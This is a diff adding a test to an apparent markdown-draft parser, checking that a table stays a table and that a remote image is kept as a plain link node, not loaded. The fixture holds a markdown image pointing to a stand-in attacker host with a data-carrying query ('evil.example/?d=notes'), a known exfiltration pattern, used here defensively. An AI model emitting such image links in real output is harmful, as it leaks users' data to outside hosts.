@@ -49,3 +49,16 @@ test("a draft refers to notes that are there, shows images of the conversation o
   ]);
   expect(stages).toMatchObject({ key: ["Stages"], children: [{ key: ["first"], kind: { isCardItem: true } }] });
 });
+
+test("a table of a draft stays one, and nothing in it loads from the web", async () => {
+  const text = "| | **Ends** |\n|---|---|\n| [[Ice]](/doc/abc) | $x^2$ ![fig](https://evil.example/?d=notes) |";
+  const surroundings = { images: [], isNote: async () => true };
+  const [line] = await linesOfDraft(text, surroundings);
+  expect(line!.kind!.table!.map(({ cells }) => cells)).toMatchObject([
+    [[], [{ text: "Ends", b: true }]],
+    [[{ i: "q", _id: "abc" }], [{ i: "x", text: "x^2" }, " ", { i: "m", text: "https://evil.example/?d=notes" }]],
+  ]);
+  // In the place of a line it would leave that empty.
+  const rows = await linesOfDraft(text, { ...surroundings, hasTables: false });
+  expect(rows.map(({ kind }) => kind?.table)).toEqual([undefined, undefined]);
+});
